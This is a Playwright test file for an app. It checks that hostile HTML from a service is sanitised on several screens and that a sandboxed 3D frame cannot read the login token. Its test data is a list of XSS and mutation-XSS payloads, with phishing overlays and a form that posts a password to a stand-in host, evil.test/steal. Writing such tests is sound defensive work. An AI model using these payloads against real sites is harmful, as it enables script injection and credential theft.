import type { Page } from '@playwright/test';
import { startSignedIn } from './buy_steps';
import { pushRoute, stackNames } from './shell_support';
import { control, expect, screenshot, test } from './support';

/** Pieces of HTML a hostile service could send; each would record its name in `top.__pwned` if it ran. */
const HOSTILE: [string, string][] = [
  ['fixed overlay', '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(223,36,11,.85);color:#fff;font-size:40px">请重新登录</div>'],
  ['sticky band pulled up', '<div style="position:sticky;top:0;margin-top:-3000px;height:120px;background:#000;color:#fff">顶部横幅</div>'],
  ['moved by a transform', '<div style="transform:translateY(-2000px) scale(20);background:#00f">移动块</div>'],
  ['web link', '<a href="https://evil.test/phish">网页链接</a>'],
  ['web link to the top window', '<a href="https://evil.test/top" target="_top">顶层链接</a>'],
  ['javascript: link', '<a href="javascript:top.__pwned.push(\'js-link\')">脚本链接</a>'],
  ['data: link', '<a href="data:text/html,<script>top.__pwned.push(\'data-link\')</script>">数据链接</a>'],
  ['form', '<form action="https://evil.test/steal" method="post"><input name="pwd" value="1"><button>提交表单</button></form>'],
  ['style sheets', '<style>body{display:none!important}</style><link rel="stylesheet" href="https://evil.test/a.css">'],
  ['frames and objects', '<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">'],
  ['meta and base', '<meta http-equiv="refresh" content="0;url=https://evil.test/meta"><base href="https://evil.test/">'],
  ['svg handlers', '<svg width="80" height="24" onload="top.__pwned.push(\'svg\')"><a href="javascript:top.__pwned.push(\'svg-link\')"><text y="18">矢量链接</text></a></svg>'],
  ['img handler', '<img src="data:image/png;base64,AAAA" onerror="top.__pwned.push(\'img\')">'],
  ['mutation markup', '<noscript><p title="</noscript><img src=data:, onerror=top.__pwned.push(\'mxss\')>"></noscript><svg></p><style><a title="</style><img src=data:, onerror=top.__pwned.push(\'mxss2\')>"></svg>'],
  ['script', '<script>top.__pwned.push("script")</script>'],
];
/**
 * The opening paragraph is the text by which the tests recognise a box holding this content. The
 * snippets follow as one string, so they are parsed together, and their labels are dropped.
 */
const BODY = `<p>危险内容</p>${HOSTILE.map(([, html]) => html).join('')}`;

/** Links that open in the web view page where links are followed. */
const WEB_LINKS: [string, string][] = [
  ['网页链接', 'https://evil.test/phish'],
  ['顶层链接', 'https://evil.test/top'],
];
/**
 * Link texts that must stay without effect on all the screens, including those where web links
 * open.
 */
const DEAD_LINKS = ['脚本链接', '数据链接', '矢量链接'];

/**
 * open has to bring the HTML box onto the page, and links says which outcome the web links should
 * have there.
 */
interface Screen {
  name: string;
  links: 'open' | 'none';
  open(page: Page): Promise<void>;
}

/**
 * A name becomes the test's title and, with spaces turned into hyphens, part of the screenshot's
 * name, so it must be unique. The name of the mine tab footer is also compared literally in the
 * test to choose the tab bar check; change both together.
 */
const SCREENS: Screen[] = [
  { name: 'notice detail', links: 'open', open: (page) => pushRoute(page, 'affiche', '12') },
  { name: 'resale item detail', links: 'open', open: (page) => pushRoute(page, 'product', '1041') },
  { name: 'first-sale work detail', links: 'open', open: (page) => pushRoute(page, 'homeGoodsDetail', '341') },
  { name: 'giving an item', links: 'open', open: (page) => pushRoute(page, 'GoodGivePage', '1041') },
  { name: 'withdrawal', links: 'open', open: (page) => pushRoute(page, 'WithDrawPage') },
  { name: 'invitations', links: 'open', open: (page) => pushRoute(page, 'register') },
  {
    name: 'customer service',
    links: 'open',
    // The box is looked for only after the first question has been tapped; the click itself waits
    // for the question to appear.
    open: async (page) => {
      await pushRoute(page, 'ServicePage');
      await page.locator('.o-service-question').first().click();
    },
  },
  { name: 'mine tab footer', links: 'none', open: (page) => page.getByRole('tab', { name: '我的', exact: true }).click() },
  { name: 'about page', links: 'none', open: (page) => pushRoute(page, 'aboutPage') },
];

/** Requests the page sent to any origin but its own, answered here with a plain page. */
async function watchOtherOrigins(page: Page): Promise<string[]> {
  // Read from the current address, so the page must already show the app. On a blank page the
  // origin would be the string null, and the app's own requests would count as foreign.
  const origin = new URL(page.url()).origin;
  const seen: string[] = [];
  // Only http and https addresses to another origin are caught; data addresses and the app's own
  // traffic pass by. Requests made by frames inside the page are included.
  await page.route(
    (url) => url.protocol.startsWith('http') && url.origin !== origin,
    (route) => {
      seen.push(route.request().url());
      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<!doctype html><p>外部页面</p>' });
    },
  );
  // The handler goes on filling this same array after the return, so the caller reads it at the
  // end. An address requested twice appears twice.
  return seen;
}

/** The boxes' union and, for points outside every box, whether some element of a box is hit there. */
async function hitsOutsideBoxes(page: Page): Promise<string[]> {
  // The function runs inside the browser, so it can use nothing from this module and can return
  // only plain data.
  return page.evaluate(() => {
    // Drops boxes that are not laid out, such as those on a hidden page, since they have no client
    // rectangles.
    const boxes = [...document.querySelectorAll('.safe-html')].filter((b) => b.getClientRects().length > 0);
    const rects = boxes.map((b) => b.getBoundingClientRect());
    const inside = (x: number, y: number): boolean => rects.some((r) => x >= r.left && x <= r.right && y >= r.top && y <= r.bottom);
    const hits: string[] = [];
    // Samples a grid 20 pixels apart, starting at 2: 2, 22, 42 and so on. Something smaller than
    // the gap can fall between the points.
    for (let y = 2; y < window.innerHeight; y += 20) {
      for (let x = 2; x < window.innerWidth; x += 20) {
        if (inside(x, y)) continue;
        // Gives the topmost element that takes pointer events at the point, so content hidden
        // beneath another element is not reported.
        const el = document.elementFromPoint(x, y);
        // Keeps the position, for example 22,42, so that a failed comparison with the empty list
        // shows where the content got out.
        if (el && boxes.some((b) => b.contains(el))) hits.push(`${x},${y}`);
      }
    }
    return hits;
  });
}

/** Whether the app bar of the top page and the tab bar (when shown) take taps at their own points. */
async function barsTakeTheirTaps(page: Page, onTabs: boolean): Promise<Record<string, boolean>> {
  return page.evaluate((tabs) => {
    // Asks for a real area and an overlap with the window from top to bottom; the horizontal
    // position is not considered.
    const visible = (el: Element): boolean => {
      const r = el.getBoundingClientRect();
      return r.width > 0 && r.height > 0 && r.bottom > 0 && r.top < window.innerHeight;
    };
    // Several pages of the stack can be in the document at once, so the last visible bar is taken
    // as the top page's. The tab bar is looked for only when the caller expects one.
    const bars: [string, Element | undefined][] = [
      ['app bar', [...document.querySelectorAll('.b-app-bar, .o-back-bar, .o-detail-bar')].filter(visible).at(-1)],
      ['tab bar', tabs ? document.querySelector('nav[role="tablist"]') ?? undefined : undefined],
    ];
    const out: Record<string, boolean> = {};
    for (const [name, bar] of bars) {
      // A bar that was not found gets no entry, so the caller's exact comparison fails instead of
      // passing over it.
      if (!bar) continue;
      const r = bar.getBoundingClientRect();
      // Three points at half height: a bar 400 wide starting at 0 is tried at 40, 200 and 360.
      const points = [0.1, 0.5, 0.9].map((f) => [r.left + r.width * f, r.top + r.height / 2] as const);
      out[name] = points.every(([x, y]) => {
        const el = document.elementFromPoint(x, y);
        return el !== null && bar.contains(el);
      });
    }
    return out;
  }, onTabs);
}

/**
 * A reload would empty this array through the init script, so an empty result means something only
 * together with sameDocument.
 */
const pwned = (page: Page): Promise<string[]> => page.evaluate(() => (window as unknown as { __pwned: string[] }).__pwned);
/**
 * The marker lives on the window object, so it disappears if the main window loads another
 * document and survives route changes within the app.
 */
const sameDocument = (page: Page): Promise<boolean> => page.evaluate(() => (window as unknown as { __sameDocument?: boolean }).__sameDocument === true);
/**
 * Reads the navigator double, which has to be installed before the app starts. Returning name and
 * argument together lets one comparison check both.
 */
const topRoute = (page: Page): Promise<unknown> =>
  page.evaluate(() => {
    const nav = window.__orvaneDoubles?.navigator as { stack: { name: string; argument?: unknown }[] };
    const top = nav.stack.at(-1);
    return [top?.name, top?.argument];
  });

test.describe('hostile HTML from the service', () => {
  for (const screen of SCREENS) {
    test(`on the ${screen.name}: nothing runs, nothing leaves its box, links never move the app's window`, async ({ page }) => {
      // Init scripts run in every frame before the page's own scripts. The guard puts the array on
      // the top window alone, which is where the snippets look for it.
      await page.addInitScript(() => {
        if (window === window.top) (window as unknown as { __pwned: string[] }).__pwned = [];
      });
      // Set before the app loads, so that content fetched during start already carries the block.
      await control('hostileHtml', { html: BODY });
      await startSignedIn(page);
      // Placed between sign-in, which gives the page its origin, and opening the screen, so that
      // anything the block loads by itself is recorded.
      const other = await watchOtherOrigins(page);
      await page.evaluate(() => ((window as unknown as { __sameDocument: boolean }).__sameDocument = true));
      await screen.open(page);
      const boxes = page.locator('.safe-html').filter({ hasText: '危险内容' });
      await expect(boxes.first()).toBeVisible();
      await boxes.first().scrollIntoViewIfNeeded();
      // the scroll paints before the screenshot
      await page.waitForTimeout(300);
      await screenshot(page, `hostile-${screen.name.replace(/ /g, '-')}`);

      const onTabs = screen.name === 'mine tab footer';
      expect(await barsTakeTheirTaps(page, onTabs)).toEqual(onTabs ? { 'tab bar': true } : { 'app bar': true });
      expect(await hitsOutsideBoxes(page)).toEqual([]);
      await expect(page.locator('.safe-html').locator('iframe, object, embed, form, input, button, style, link, meta, base, script')).toHaveCount(0);
      // These match any part of the style attribute, so a leftover margin of -3000px is caught as
      // well as positioning and transforms.
      await expect(page.locator('.safe-html [style*="position"], .safe-html [style*="transform"], .safe-html [style*="-3000"]')).toHaveCount(0);

      const box = boxes.first();
      const stack = await stackNames(page);
      // The click also needs the link's text to be still there, since it would time out otherwise.
      // Having no effect cannot be awaited, so a short pause comes before the stack is compared.
      for (const text of DEAD_LINKS) {
        await box.getByText(text).click();
        // nothing to wait for: a page the link must not open would be on the stack by now
        await page.waitForTimeout(100);
        expect(await stackNames(page), `${text} opens nothing`).toEqual(stack);
      }
      // An opened link must be the top route with its exact address. Going back and waiting for
      // the old stack makes the box reachable for the next link.
      for (const [text, address] of WEB_LINKS) {
        await box.getByText(text).click();
        if (screen.links === 'open') {
          await expect.poll(() => topRoute(page)).toEqual(['url', address]);
          await expect(page.frameLocator('iframe[title="web"] >> nth=-1').getByText('外部页面')).toBeVisible();
          await page.goBack();
          await expect.poll(() => stackNames(page)).toEqual(stack);
        } else {
          // nothing to wait for: a page the link must not open would be on the stack by now
          await page.waitForTimeout(100);
          expect(await stackNames(page), `${text} opens nothing`).toEqual(stack);
        }
      }

      expect(await pwned(page)).toEqual([]);
      expect(await sameDocument(page)).toBe(true);
      expect(new URL(page.url()).hostname).toBe('127.0.0.1');
      // A Set keeps first-seen order and the links are tapped in list order, so the lists can be
      // compared directly. A style sheet, frame or image fetched by the block would appear as an
      // extra address.
      expect([...new Set(other)], "only the links tapped open, in the web view page").toEqual(screen.links === 'open' ? WEB_LINKS.map(([, a]) => a) : []);
    });
  }
});

test('the 3D page, though served from the app\'s origin, reaches neither the stored token nor the app\'s document', async ({ page }) => {
  await startSignedIn(page);
  await pushRoute(page, 'product', '1041');
  // Confirms only that scripts may run in the frame; what they are kept from is shown by the reads
  // below.
  await expect(page.locator('.o-gift-show iframe')).toHaveAttribute('sandbox', /allow-scripts/);
  await expect(page.getByTestId('gift-show-loading')).toHaveCount(0);
  await screenshot(page, 'detail-3d-isolated');
  const frame = page.frames().find((f) => f.url().includes('/pages/3d/3d'));
  expect(frame, 'the 3D frame').toBeDefined();
  const reach = await frame!.evaluate(() => {
    // Takes a function so that an exception from the read is thrown inside the try. A permitted
    // read of a missing item would give the text null, which stays distinct from refused.
    const attempt = (read: () => unknown): string => {
      try {
        return String(read());
      } catch {
        return 'refused';
      }
    };
    return {
      token: attempt(() => window.localStorage.getItem('capacitor-storage_token')),
      parent: attempt(() => window.parent.document.title),
      cookie: attempt(() => document.cookie),
    };
  });
  expect(reach).toEqual({ token: 'refused', parent: 'refused', cookie: 'refused' });
  // The counterpart to the refusals: the same key read from the app's own document does hold the
  // token, so the frame was not simply asking for something absent.
  expect(await page.evaluate(() => window.localStorage.getItem('capacitor-storage_token'))).toContain('tk-demo');
});
